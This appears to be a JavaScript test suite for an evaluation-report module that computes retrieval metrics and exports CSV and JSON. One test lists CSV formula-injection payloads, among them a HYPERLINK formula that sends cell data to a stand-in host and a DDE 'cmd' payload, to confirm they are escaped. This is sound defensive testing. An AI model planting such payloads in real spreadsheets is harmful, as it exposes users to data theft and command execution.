// The results of an evaluation run: which queries count, the averages and percentiles per setup,
// the best value of each column, and the CSV and JSON files, checked against figures worked out by
// hand.
import { describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { loadPageScript } from '../page-scripts.mjs';

const get = loadPageScript('lib/evaluation-report.js');
const summarizeEvaluation = get('EvaluationReport.summarizeEvaluation');
const bestRows = get('EvaluationReport.bestRows');
const evaluationCaption = get('EvaluationReport.evaluationCaption');
const evaluationCsv = get('EvaluationReport.evaluationCsv');
const evaluationJson = get('EvaluationReport.evaluationJson');
const EVALUATION_COLUMNS = get('EvaluationReport.EVALUATION_COLUMNS');
const queryFigures = get('RankingMetrics.queryFigures');

const grades = (...ids) => new Map(ids.map((id) => [id, 1]));
const answered = (ids, ms, judged) => ({ ids, hits: [], ms, figures: queryFigures(ids, judged, 2) });

// Three queries, two setups, k = 2. Query 3 only ran in setup A before a cancel, so it is left out.
function sampleRun() {
  const queries = [
    { line: 1, query: 'first', grades: grades('a'), graded: false },
    { line: 2, query: 'second, "quoted"', grades: grades('b', 'c'), graded: false },
    { line: 4, query: 'third', grades: grades('d'), graded: false },
  ];
  const setups = [
    { name: 'docs', namespace: 'docs', rerank: false },
    { name: 'docs + rerank', namespace: 'docs', rerank: true },
  ];
  const [q1, q2, q3] = queries.map((q) => q.grades);
  return {
    k: 2,
    queries,
    setups,
    cancelled: true,
    outcomes: [
      // A: q1 hit at rank 2 (recall 1, RR 1/2); q2 one of two at rank 1 (recall 1/2, RR 1).
      [answered(['x', 'a'], 30, q1), answered(['b', 'y'], 10, q2), answered(['d'], 5, q3)],
      // B: q1 at rank 1; q2 failed.
      [answered(['a', 'x'], 20, q1), { error: 'Namespace not found: <b>' }, undefined],
    ],
  };
}

describe('summarizeEvaluation', () => {
  it('averages each setup over the queries every setup answered, failures apart', () => {
    const summary = summarizeEvaluation(sampleRun());
    assert.deepEqual([...summary.completed], [0, 1]);
    const l3 = Math.log2(3);
    const rows = summary.rows.map((r) => ({ ...r }));
    assert.deepEqual(rows[1], {
      setup: 'docs + rerank',
      namespace: 'docs',
      rerank: true,
      recall: 1,
      mrr: 1,
      ndcg: 1,
      p50: 20,
      p95: 20,
      ran: 1,
      failed: 1,
    });
    const a = rows[0];
    assert.equal(a.recall, 0.75); // (1 + 1/2) / 2
    assert.equal(a.mrr, 0.75); // (1/2 + 1) / 2
    // q1: (1/log2 3) / 1; q2: 1 / (1 + 1/log2 3)
    assert.ok(Math.abs(a.ndcg - (1 / l3 + 1 / (1 + 1 / l3)) / 2) < 1e-12);
    assert.deepEqual([a.p50, a.p95, a.ran, a.failed], [10, 30, 2, 0]);
    assert.equal(evaluationCaption(summary), 'At k = 2, over 2 of 3 queries (cancelled)');
  });

  it('marks the best shown value of each column, ties included, and nothing among fewer than two', () => {
    const rows = [
      { recall: 0.804, p50: 12.4, mrr: null },
      { recall: 0.796, p50: 11.6, mrr: 0.5 },
      { recall: 0.5, p50: 30, mrr: null },
    ];
    const column = (key) => EVALUATION_COLUMNS.find((c) => c.key === key);
    assert.deepEqual([...bestRows(rows, column('recall'))], [0, 1]); // both show 0.80
    assert.deepEqual([...bestRows(rows, column('p50'))], [0, 1]); // both show 12 ms
    assert.deepEqual([...bestRows(rows, column('mrr'))], []);
  });
});

describe('downloads', () => {
  it('CSV: summary rows, then one row per query and setup, with quoted fields', () => {
    const run = sampleRun();
    const lines = evaluationCsv(run, summarizeEvaluation(run)).split('\r\n');
    assert.equal(
      lines[0],
      'row,setup,namespace,rerank,line,query,recall,mrr,ndcg,latency_ms,p50_ms,p95_ms,queries,failed,error',
    );
    assert.match(lines[1], /^summary,docs,docs,false,,,0\.75,0\.75,0\.\d+,,10,30,2,0,$/);
    assert.equal(lines[2], 'summary,docs + rerank,docs,true,,,1,1,1,,20,20,1,1,');
    assert.equal(lines[3], 'query,docs,docs,false,1,first,1,0.5,0.6309297535714575,30,,,,,');
    assert.equal(lines[6], 'query,docs + rerank,docs,true,2,"second, ""quoted""",,,,,,,,,Namespace not found: <b>');
    assert.equal(lines.length, 8); // 2 summary + 4 query rows + header + the final line end
    assert.equal(lines[7], '');
  });

  it('CSV: text a spreadsheet would run as a formula is quoted behind a single quote; numbers stay numbers', () => {
    const csvField = get('EvaluationReport.csvField');
    const cases = [
      // [value, field as written]
      ['=HYPERLINK("http://127.0.0.1:9/?"&B2,"open")', `"'=HYPERLINK(""http://127.0.0.1:9/?""&B2,""open"")"`],
      ["@SUM(1+1)*cmd|' /C calc'!A0", `"'@SUM(1+1)*cmd|' /C calc'!A0"`],
      ['+1', `"'+1"`],
      ['-1', `"'-1"`],
      ['\t=1+1', `"'\t=1+1"`],
      ['\r=1+1', `"'\r=1+1"`],
      // Only the first character makes a formula.
      ['a=b', 'a=b'],
      ['a, -b', '"a, -b"'],
      // A line break of either kind keeps the field whole.
      ['a\rb', '"a\rb"'],
      ['a\nb', '"a\nb"'],
      // Figures the page measured, a negative one included, and its other values.
      [-2.5, '-2.5'],
      [0.75, '0.75'],
      [false, 'false'],
      [null, ''],
    ];
    for (const [value, field] of cases) assert.equal(csvField(value), field, JSON.stringify(value));
  });

  it('JSON: the table and every counted query with its figures or its error', () => {
    const run = sampleRun();
    const report = JSON.parse(evaluationJson(run, summarizeEvaluation(run)));
    assert.deepEqual(
      [report.k, report.queries, report.queries_completed, report.cancelled, report.setups.length],
      [2, 3, 2, true, 2],
    );
    assert.deepEqual(report.setups[1], {
      setup: 'docs + rerank',
      namespace: 'docs',
      rerank: true,
      recall: 1,
      mrr: 1,
      ndcg: 1,
      p50_ms: 20,
      p95_ms: 20,
      queries: 1,
      failed: 1,
    });
    assert.deepEqual(report.per_query[0], {
      line: 1,
      query: 'first',
      relevant: { a: 1 },
      setup: 'docs',
      recall: 1,
      reciprocal_rank: 0.5,
      ndcg: 0.6309297535714575,
      latency_ms: 30,
      hits: ['x', 'a'],
    });
    assert.deepEqual(report.per_query[3], {
      line: 2,
      query: 'second, "quoted"',
      relevant: { b: 1, c: 1 },
      setup: 'docs + rerank',
      error: 'Namespace not found: <b>',
    });
  });
});
